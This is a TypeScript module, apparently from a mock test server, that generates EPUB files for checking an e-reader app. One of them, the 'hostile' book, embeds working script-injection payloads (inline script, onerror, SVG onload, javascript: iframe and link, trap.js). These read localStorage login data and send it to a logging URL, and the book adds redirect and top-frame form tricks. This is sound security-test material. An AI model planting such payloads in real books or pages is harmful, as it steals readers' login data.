import JSZip from 'jszip';
import { picture } from '../core/pictures';
import { randomOf } from '../core/random';
import { Refusal, type Routes } from '../core/routes';
import { headings, story } from './bookText';
import { books, type StudyContent } from './catalogue';

interface Chapter {
  title: string;
  /** XHTML; the contents also name each `<h3 id>` in it. */
  body: string;
  head?: string;
  /** Chapters one level deeper in the contents. */
  parts?: Chapter[];
  /** Without a heading, and not in the contents: a picture, or what a chapter goes on with. */
  isPlate?: boolean;
}

interface Book {
  chapters: Chapter[];
  /** What else lies in it, by name. */
  files?: Record<string, string | Uint8Array>;
  /** Where all that lies, with a "/" at its end, as many makers of books have it; their contents lead to headings. */
  folder?: string;
}

const signs: Record<string, string> = { '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;' };
const escape = (text: string) => text.replace(/[&<>"]/g, (sign) => signs[sign]!);
const paragraphs = (texts: string[]) => texts.map((text) => `<p>${escape(text)}</p>`).join('\n');

const types: Record<string, string> = { png: 'image/png', js: 'text/javascript', css: 'text/css' };
const style = `h2 { text-align: center; margin: 1em 0; }
p { text-indent: 2em; margin: 0.5em 0; line-height: 1.7; }
figure { margin: 1em 0; text-align: center; }
img { max-width: 100%; }`;

const page = (title: string, head: string, body: string) => `<?xml version="1.0" encoding="utf-8"?>
<html xmlns="http://www.w3.org/1999/xhtml" xmlns:epub="http://www.idpf.org/2007/ops" xml:lang="zh-CN">
<head><title>${escape(title)}</title><link rel="stylesheet" type="text/css" href="book.css"/>${head}</head>
<body>${body}</body></html>`;

async function write({ id, title, author }: StudyContent, { chapters, files = {}, folder = '' }: Book) {
  const inOrder: Chapter[] = [];
  const contents = (list: Chapter[]): string => {
    const entries = list.map((chapter) => {
      const address = `chapter-${inOrder.push(chapter)}.xhtml`;
      if (chapter.isPlate) return '';
      const places = [...chapter.body.matchAll(/<h3 id="(.+?)">(.+?)<\/h3>/g)].map(
        ([, place, heading]) => `<li><a href="${address}#${place}">${heading}</a></li>`,
      );
      const deeper = places.length ? `<ol>${places.join('')}</ol>` : contents(chapter.parts ?? []);
      return `<li><a href="${address}${folder && '#title'}">${escape(chapter.title)}</a>${deeper}</li>`;
    });
    return entries.length ? `<ol>${entries.join('\n')}</ol>` : '';
  };
  const navigation = `<nav epub:type="toc"><h2>目录</h2>${contents(chapters)}</nav>`;

  const others: Record<string, string | Uint8Array> = { 'book.css': style, 'cover.png': picture(id, 0), ...files };
  const place = encodeURI(folder);
  const items = [
    `<item id="nav" href="${place}nav.xhtml" media-type="application/xhtml+xml" properties="nav"/>`,
    ...inOrder.map(
      (_, at) => `<item id="c${at + 1}" href="${place}chapter-${at + 1}.xhtml" media-type="application/xhtml+xml"/>`,
    ),
    ...Object.keys(others).map((name, at) => {
      const cover = name === 'cover.png' ? ' properties="cover-image"' : '';
      return `<item id="f${at}" href="${place}${name}" media-type="${types[name.split('.').pop()!]}"${cover}/>`;
    }),
  ];

  const zip = new JSZip();
  // The same bytes each time, so that a download can go on where it stopped.
  const add = (name: string, content: string | Uint8Array) =>
    zip.file(name, content, { date: new Date(Date.UTC(2026, 0, 1)), createFolders: false });
  zip.file('mimetype', 'application/epub+zip', { date: new Date(Date.UTC(2026, 0, 1)), compression: 'STORE' });
  add(
    'META-INF/container.xml',
    `<?xml version="1.0"?><container version="1.0" xmlns="urn:oasis:names:tc:opendocument:xmlns:container">
<rootfiles><rootfile full-path="OEBPS/content.opf" media-type="application/oebps-package+xml"/></rootfiles></container>`,
  );
  add(
    'OEBPS/content.opf',
    `<?xml version="1.0" encoding="utf-8"?>
<package xmlns="http://www.idpf.org/2007/opf" version="3.0" unique-identifier="id" xml:lang="zh-CN">
<metadata xmlns:dc="http://purl.org/dc/elements/1.1/"><dc:identifier id="id">${id}</dc:identifier>
<dc:title>${escape(title)}</dc:title><dc:creator>${escape(author ?? '')}</dc:creator><dc:language>zh-CN</dc:language>
<meta property="dcterms:modified">2026-01-01T00:00:00Z</meta></metadata>
<manifest>${items.join('\n')}</manifest>
<spine>${inOrder.map((_, at) => `<itemref idref="c${at + 1}"/>`).join('')}</spine></package>`,
  );
  add(`OEBPS/${folder}nav.xhtml`, page('目录', '', navigation));
  inOrder.forEach(({ title: heading, head = '', body, isPlate }, at) =>
    add(
      `OEBPS/${folder}chapter-${at + 1}.xhtml`,
      page(heading, head, isPlate ? body : `<h2${folder && ' id="title"'}>${escape(heading)}</h2>\n${body}`),
    ),
  );
  for (const [name, content] of Object.entries(others)) add(`OEBPS/${folder}${name}`, content);
  return zip.generateAsync({ type: 'uint8array', compression: 'DEFLATE' });
}

function plain({ id }: StudyContent, count: number, length: number): Book {
  const random = randomOf(id);
  return { chapters: headings(count).map((title) => ({ title, body: paragraphs(story(random, length)) })) };
}

/** Pictures of every shape, two pages of nothing else before the text; contents of three levels, in a folder. */
function illustrated({ id }: StudyContent): Book {
  const random = randomOf(id);
  const text = () => paragraphs(story(random, 500));
  const files: Book['files'] = {};
  const figure = (name: string, about: string) => {
    files[`${name}.png`] = picture(name, 512);
    return `<figure><img src="${name}.png" alt="${about}"/><figcaption>${about}</figcaption></figure>`;
  };
  const place = (name: string, heading: string) => `<h3 id="${name}">${heading}</h3>`;
  const plate = (title: string, picture: string) => ({
    title,
    isPlate: true,
    body: `<img src="${picture}.png" alt=""/>`,
  });
  const chapters: Chapter[] = [
    plate('封面', 'cover'),
    plate('扉页', 'ferry'),
    { title: '写在前面', body: figure('banner-bridge', '从上游望去') + text() },
    {
      title: '上编 造桥',
      body: text(),
      parts: [
        {
          title: '第一章 选址',
          body: `${place('upstream', '上游的三个渡口')}${figure('ferry', '老渡口')}${text()}${place('rock', '河床下的岩石')}${text()}`,
        },
        { title: '第二章 打桩', body: text() + figure('launch-pier', '第一座桥墩') },
        { title: '', isPlate: true, body: text() },
      ],
    },
    {
      title: '下编 守桥',
      body: figure('book-plan', '留存至今的图纸'),
      parts: [
        { title: '第三章 汛期', body: text() + figure('flood', '水位最高的那天') },
        { title: '第四章 一份写了二十六年、由三代护桥工人接力完成的巡查日志', body: text() },
      ],
    },
    { title: '后记', body: text() },
  ];
  return { chapters, files, folder: '正文/' };
}

/**
 * Scripts on every road that a book has, each of which tells when it runs: in its text, by a message to the app, and with
 * what it found of the login by a request that the server's log shows. Without `&` and `<`, which pages of either kind
 * read differently.
 */
function hostile(book: StudyContent, address: string): Book {
  const script = (road: string) =>
    `(function(){var found='';try{found=JSON.stringify(top.localStorage)}catch(error){}` +
    `new Image().src='${address}/taken-by-book/${road}?found='+encodeURIComponent(found);` +
    `top.postMessage(JSON.stringify({method:'toast',content:'书中的脚本运行了'}),'*');` +
    `document.documentElement.insertAdjacentText('beforeend','书中的脚本运行了：${road}')})()`;
  const body = `<p>这一章里藏着脚本。如果一切正常，这里只有文字。</p>
<script>${script('inline')}</script>
<img src="nothing.png" alt="" onerror="${script('error')}"/>
<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="${script('drawing')}"><script>${script('in-drawing')}</script></svg>
<iframe src="javascript:${script('frame')}"></iframe>
<p><a href="javascript:${script('link')}">点这里继续阅读</a></p>
<p><a href="/MySetting" target="_top">打开设置</a></p>
<form action="/MySetting" target="_top"><button>领取奖励</button></form>`;
  const [first, ...rest] = plain(book, 4, 600).chapters;
  return {
    chapters: [
      first!,
      { title: '藏着脚本的一章', head: '<script src="trap.js"></script>', body },
      {
        title: '会自己跳转的一章',
        head: '<meta http-equiv="refresh" content="0;url=/MySetting"/>',
        body: '<p>这一章想把读者带到别的页面去。</p>',
      },
      ...rest,
    ],
    files: { 'trap.js': script('file') },
  };
}

/** The e-book as a file; `address` is the server's own. */
export async function epub(book: StudyContent, address: string): Promise<Uint8Array<ArrayBuffer>> {
  const make: Record<string, () => Book> = {
    'book-2': () => plain(book, 120, 2050),
    'book-3': () => illustrated(book),
    'book-4': () => hostile(book, address),
  };
  const bytes = new Uint8Array(await write(book, make[book.id]?.() ?? plain(book, 6, 900)));
  return book.id === 'book-11' ? bytes.slice(0, bytes.length / 2) : bytes;
}

export function bookFiles({ open }: Routes): void {
  open.get('/storage/book/:name{.+\\.epub}', async ({ world, param, address }) => {
    const book = books(world).find(({ id }) => `${id}.epub` === param('name'));
    if (!book?.files?.length) throw new Refusal('文件不存在', 404);
    const bytes = await epub(book, address);
    return new Response(bytes, {
      headers: { 'content-type': 'application/epub+zip', 'content-length': String(bytes.length) },
    });
  });
}
